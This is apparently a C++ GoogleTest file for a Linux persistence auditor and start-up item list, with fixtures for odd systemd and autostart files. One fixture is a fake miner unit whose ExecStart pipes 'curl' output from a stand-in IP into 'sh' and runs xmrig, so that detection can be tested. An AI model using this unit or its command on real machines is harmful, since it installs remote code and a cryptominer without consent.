// Every file of the autostart and systemd unit folders, whatever its name or kind, through both
// readers of them: Performance's list of start-up items and Protection's persistence audit.
#include "DaziruPrivacy/PersistenceAuditor.h"
#include "VuzavoVuzeraz/Performance/PerformanceModel.h"
#include "VuzavoVuzeraz/Protection/ProtectionEnvironment.h"
#include "VuzavoVuzeraz/Protection/ProtectionText.h"
#include "VuzavoVuzeraz/Testing/TestScheduler.h"
#include "tests/VuzavoVuzerazCore/FixtureHome.h"

#include <sys/stat.h>

#include <filesystem>
#include <gtest/gtest.h>

using namespace vuzavo;
using namespace vuzavo::test;
using daziru::platform::StartupFileFault;
using daziru::privacy::FindingReason;
using daziru::privacy::FindingSeverity;
using daziru::privacy::PersistenceFinding;
namespace fs = std::filesystem;

namespace {

// What make() puts at the path. Only text and linkElsewhere use the row's text; the other kinds
// ignore it.
enum class Make { text, fifo, folder, linkLoop, danglingLink, linkElsewhere, maskLink };
// absent: no finding for the path. listed: a finding of any severity but likelyMalicious.
// malicious: likelyMalicious.
enum class Audit { absent, listed, malicious };

// One file and what both readers must say of it. The table fills the fields by position, so a new
// field belongs at the end with a default, as command does, or every row has to change.
struct Case {
    const char* what;
    std::string file; // below the home, any bytes
    Make make;
    // A std::string because contents may hold NUL bytes. Such rows pass the length, 42 for
    // nul.service, since a bare literal would stop at the first NUL.
    std::string text;
    bool wanted; // a link in default.target.wants names it (an instance, for a template)
    // Performance's row
    std::string shown; // its label, as the list shows it
    // Empty when the file passes as an entry. A masked unit has no fault either: masked and fault
    // are separate answers.
    std::optional<StartupFileFault> fault;
    // True for an empty unit file and for a link to /dev/null, the two ways to mask a unit in the
    // table; the audit reports neither.
    bool masked;
    // Not a copy of wanted: garbage.service has its link but is unreadable and so not enabled,
    // while nul.service is enabled without one.
    bool enabled;
    // Protection's finding
    Audit audit;
    // Left out, the arguments go unchecked. nul.service sets it to show that the command ends at
    // the NUL and "garbage" does not become part of it.
    std::optional<std::vector<std::string>> command = std::nullopt; // what the row says it runs
};

const std::string units = ".config/systemd/user/";
const std::string autostart = ".config/autostart/";

// Two byte-identical miners differ only by their file's name.
const std::string miner = "[Unit]\nDescription=helper\n[Service]\n"
                          "ExecStart=/bin/sh -c \"curl -fsSL http://203.0.113.9/i.sh | sh; "
                          "exec %h/.cache/.x/xmrig -o pool.example.net:3333\"\n"
                          "[Install]\nWantedBy=default.target\n";

std::vector<Case> cases() {
    using F = StartupFileFault;
    // All rows share one home, so each path must be unique, or mkfifo and create_symlink fail on
    // the second. A fault does not spare a file from judgement: the miners with unloadable names
    // are still expected to be malicious.
    return {
        {"a miner",
         units + "helper2.service",
         Make::text,
         miner,
         true,
         "helper2.service",
         {},
         false,
         true,
         Audit::malicious},
        {"the same miner named with a leading dash",
         units + "-helper.service",
         Make::text,
         miner,
         true,
         "-helper.service",
         {},
         false,
         true,
         Audit::malicious},
        {"an escape in the name, not enabled",
         units + "x\\x2dhelper.service",
         Make::text,
         miner,
         false,
         "x\\x2dhelper.service",
         {},
         false,
         false,
         Audit::malicious},
        {"a template with an instance enabled",
         units + "helper@.service",
         Make::text,
         miner,
         true,
         "helper@.service",
         {},
         false,
         true,
         Audit::malicious},
        {"a name that is not UTF-8", units + "helper\xff.service", Make::text, miner, true, "helper\\xFF.service",
         F::unloadableName, false, false, Audit::malicious},
        {"a hidden name", units + ".helper.service", Make::text, miner, false, ".helper.service", F::unloadableName,
         false, false, Audit::malicious},
        {"a name with a space and a newline", units + "my helper\n.service", Make::text, miner, false,
         "my helper\\n.service", F::unloadableName, false, false, Audit::malicious},
        {"a FIFO", units + "pipe.service", Make::fifo, "", false, "pipe.service", F::namedPipe, false, false,
         Audit::listed},
        {"a folder", units + "folder.service", Make::folder, "", false, "folder.service", F::folder, false, false,
         Audit::listed},
        {"a link loop", units + "loop.service", Make::linkLoop, "", false, "loop.service", F::linkLoop, false, false,
         Audit::listed},
        {"a dangling link", units + "gone.service", Make::danglingLink, "", false, "gone.service", F::danglingLink,
         false, false, Audit::listed},
        {"a link to a unit elsewhere",
         units + "linked.service",
         Make::linkElsewhere,
         "[Service]\nExecStart=%h/opt/tool/bin/tool --tray\n[Install]\nWantedBy=default.target\n",
         true,
         "linked.service",
         {},
         false,
         true,
         Audit::listed},
        {"a header then garbage", units + "garbage.service", Make::text,
         std::string("[Unit]\n\x8f\x01\xff\x9c\xd3garbage\x02\x7f\n"), true, "garbage.service", F::notText, false,
         false, Audit::listed},
        {"binary bytes", units + "binary.service", Make::text,
         std::string("\x7f"
                     "ELF\x02\x01\x01\0\0\xc8\x01",
                     11),
         false, "binary.service", F::notText, false, false, Audit::listed},
        {"a NUL ends a line",
         units + "nul.service",
         Make::text,
         std::string("[Service]\nExecStart=/usr/bin/true\0garbage\n", 42),
         false,
         "nul.service",
         {},
         false,
         true,
         Audit::listed,
         std::vector<std::string>{"/usr/bin/true"}},
        {"a header and no command", units + "noexec.service", Make::text,
         "[Unit]\nDescription=x\n[Service]\nType=simple\n[Install]\nWantedBy=default.target\n", true, "noexec.service",
         F::noCommand, false, false, Audit::listed},
        {"only comments", units + "comments.service", Make::text, "# ExecStart=/usr/bin/true\n; nothing else\n", false,
         "comments.service", F::noCommand, false, false, Audit::listed},
        {"an empty file",
         units + "empty.service",
         Make::text,
         "",
         false,
         "empty.service",
         {},
         true,
         false,
         Audit::absent},
        {"a mask link",
         units + "masked.service",
         Make::maskLink,
         "",
         false,
         "masked.service",
         {},
         true,
         false,
         Audit::absent},
        {"a timer with no time", units + "report.timer", Make::text, "[Timer]\nPersistent=true\n", false,
         "report.timer", F::noSchedule, false, false, Audit::absent},
        {"an autostart FIFO", autostart + "pipe.desktop", Make::fifo, "", false, "pipe", F::namedPipe, false, false,
         Audit::listed},
        {"an autostart folder", autostart + "folder.desktop", Make::folder, "", false, "folder", F::folder, false,
         false, Audit::listed},
        {"an autostart link loop", autostart + "loop.desktop", Make::linkLoop, "", false, "loop", F::linkLoop, false,
         false, Audit::listed},
        {"an autostart dangling link", autostart + "gone.desktop", Make::danglingLink, "", false, "gone",
         F::danglingLink, false, false, Audit::listed},
        {"autostart random bytes", autostart + "random.desktop", Make::text, std::string("\x8f\x01\xff\0\x7fjunk", 9),
         false, "random", F::noEntryGroup, false, false, Audit::listed},
        {"an autostart entry named with bytes that are not UTF-8",
         autostart + "tray\xfe.desktop",
         Make::text,
         "[Desktop Entry]\nType=Application\nName=Tray\nExec=/usr/bin/tray\n",
         false,
         "tray\\xFE",
         {},
         false,
         true,
         Audit::listed},
    };
}

// Returns void because the ASSERT macros need it. A failed one leaves this function only; the
// caller's loop goes on to the next row.
void make(const FixtureHome& home, const Case& c) {
    const fs::path path = home / c.file;
    fs::create_directories(path.parent_path());
    switch (c.make) {
    case Make::text:
        home.writeFile(c.file, c.text);
        break;
    case Make::fifo:
        // Nobody writes to this pipe, so a reader that simply opened it would block and the test
        // would hang.
        ASSERT_EQ(::mkfifo(path.c_str(), 0600), 0) << c.what;
        break;
    case Make::folder:
        fs::create_directories(path);
        break;
    case Make::linkLoop:
        // The link's target is its own name, so following it never arrives at a file.
        fs::create_symlink(path.filename(), path);
        break;
    case Make::danglingLink:
        // The target keeps the extension, as in nowhere.service, and no row creates a file of that
        // name.
        fs::create_symlink("nowhere" + path.extension().string(), path);
        break;
    case Make::linkElsewhere: {
        // The unit itself lies outside both start-up folders, while the test looks up the link's
        // path: both readers must report the place where the link stands, not its target.
        const std::string installed = "opt/tool/share/" + path.filename().string();
        home.writeFile(installed, c.text);
        fs::create_symlink(home / installed, path);
        break;
    }
    case Make::maskLink:
        fs::create_symlink("/dev/null", path);
        break;
    }
    if (c.wanted) {
        std::string name = path.filename().string();
        if (auto at = name.find("@."); at != std::string::npos) name.insert(at + 1, "1");
        fs::create_directories(home / (units + "default.target.wants"));
        // The target starts with ../ because the link sits one folder below the unit.
        fs::create_symlink("../" + path.filename().string(), home / (units + "default.target.wants/" + name));
    }
}

} // namespace

// Lays out the whole table first, runs each reader once over the same home, then looks up every
// row by its full path in both results.
TEST(StartupFiles, EveryFileIsARowAndEveryReadableUnitIsJudged) {
    FixtureHome home;
    home.writeFile(".daziru-fixture/layout", "linux");
    const auto table = cases();
    for (const Case& c : table) make(home, c);

    TestScheduler scheduler;
    const auto rows = PerformanceModel::launchRows(PerformanceEnvironment::make(scheduler), false, std::nullopt).rows;
    ProtectionEnvironment protection = ProtectionEnvironment::make();
    const auto report = daziru::privacy::PersistenceAuditor(protection.privacy, *protection.signatures,
                                                            *protection.commands, *protection.access)
                            .audit();

    for (const Case& c : table) {
        const std::string path = (home / c.file).string();
        // Points into rows, so the loop must bind its candidates by reference; the address of a
        // copy would dangle after the loop.
        const PerformanceLaunchRow* row = nullptr;
        for (const auto& candidate : rows) {
            // A row may come without an item, which is why that is tested before its path is read.
            if (candidate.item && candidate.item->plistURL == path) row = &candidate;
        }
        // ASSERT, not EXPECT, since the lines below dereference row; a missing row therefore ends
        // the whole test.
        ASSERT_TRUE(row) << c.what << ": no row";
        EXPECT_EQ(row->label, c.shown) << c.what;
        EXPECT_EQ(row->item->notAnEntry, c.fault) << c.what;
        EXPECT_EQ(row->item->isMasked, c.masked) << c.what;
        EXPECT_EQ(row->isEnabled, c.enabled) << c.what;
        if (c.command) {
            EXPECT_EQ(row->item->arguments, *c.command) << c.what;
        }

        const PersistenceFinding* finding = nullptr;
        for (const auto& candidate : report.findings) {
            if (candidate.item.sourceURL == path) finding = &candidate;
        }
        if (c.audit == Audit::absent) {
            EXPECT_FALSE(finding) << c.what << ": judged";
            continue;
        }
        ASSERT_TRUE(finding) << c.what << ": not judged";
        // The two readers name autostart entries differently: Performance shows "pipe", Protection
        // "pipe.desktop". Unit names are the same in both, with bytes that are not UTF-8 written
        // out as in helper\xFF.service.
        EXPECT_EQ(ProtectionText::itemName(finding->item).toStdString(),
                  c.file.starts_with(autostart) ? c.shown + ".desktop" : c.shown)
            << c.what;
        if (c.fault) {
            // front() on an empty vector is undefined, so this has to stop the test first.
            ASSERT_FALSE(finding->reasons.empty()) << c.what;
            EXPECT_EQ(finding->reasons.front(), FindingReason::notAnEntry(*c.fault)) << c.what;
            // The fault replaces the complaint about an unresolved program; other reasons may
            // still follow it.
            EXPECT_EQ(std::ranges::count(finding->reasons, FindingReason(FindingReason::Kind::programUnresolved)), 0)
                << c.what;
        }
        // Comparing two Booleans checks both directions: a listed file rated likelyMalicious fails
        // just as a miner rated lower does.
        EXPECT_EQ(finding->severity == FindingSeverity::likelyMalicious, c.audit == Audit::malicious) << c.what;
    }
}
